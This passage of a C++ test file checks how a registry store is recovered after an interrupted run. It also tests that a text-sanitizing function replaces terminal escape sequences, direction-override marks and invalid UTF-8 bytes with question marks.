    const std::string before = rxtest::ReadFile(stores);
    lossestest::LoseRegistry();
    lossestest::LeaveRegistry();
    // As the killed run left it: the store set aside, no new one, the
    // stores' record as it was.
    for (const char* extra : {"", "-wal", "-shm"}) fs::remove(rx::StatePath("registry.db") + extra);
    rxtest::WriteFile(stores, before);
    HKEY k = nullptr;
    ASSERT_EQ(RegOpenKeyExW(HKEY_LOCAL_MACHINE, u"SOFTWARE", 0, KEY_READ, &k), ERROR_SUCCESS);
    RegCloseKey(k);
    for (const char* who : kThree) {
        const Strings t = Topics(who);
        for (const char* topic : {"setup", "lists", "installed-options"})
            EXPECT_EQ(std::count(t.begin(), t.end(), topic), 1) << who << ": " << topic;
    }
    // The store made since is one of its own: removed, it is told.
    lossestest::LeaveRegistry();
    for (const char* extra : {"", "-wal", "-shm"}) fs::remove(rx::StatePath("registry.db") + extra);
    ASSERT_EQ(RegOpenKeyExW(HKEY_LOCAL_MACHINE, u"SOFTWARE", 0, KEY_READ, &k), ERROR_SUCCESS);
    RegCloseKey(k);
    const Strings ada = Topics("ada");
    EXPECT_EQ(std::count(ada.begin(), ada.end(), "setup"), 2);
}

// What a record holds is shown without control characters: C0 (the tab a
// blank), DEL, C1, the marks that turn the text's direction and bytes that
// are no UTF-8; other text stays as it is.
TEST(Losses, PrintableTextKeepsNoControlCharacter) {
    const struct {
        std::string in, out;
    } cases[] = {
        {"plain text", "plain text"},
        {"J\xc3\xbcrgen \xe6\x9d\x8e", "J\xc3\xbcrgen \xe6\x9d\x8e"},
        {"\x1b[31mred\x1b]0;t\x07", "?[31mred?]0;t?"},
        {"a\tb\nc\rd\x7f", "a b?c?d?"},
        {"c1 \xc2\x9b" "31m", "c1 ?31m"},
        {"turn \xe2\x80\xae" "txt", "turn ?txt"},
        {"bad \xff\xc0\xaf", "bad ???"},
    };
    for (const auto& c : cases) EXPECT_EQ(rx::PrintableText(c.in), c.out) << c.in;
}
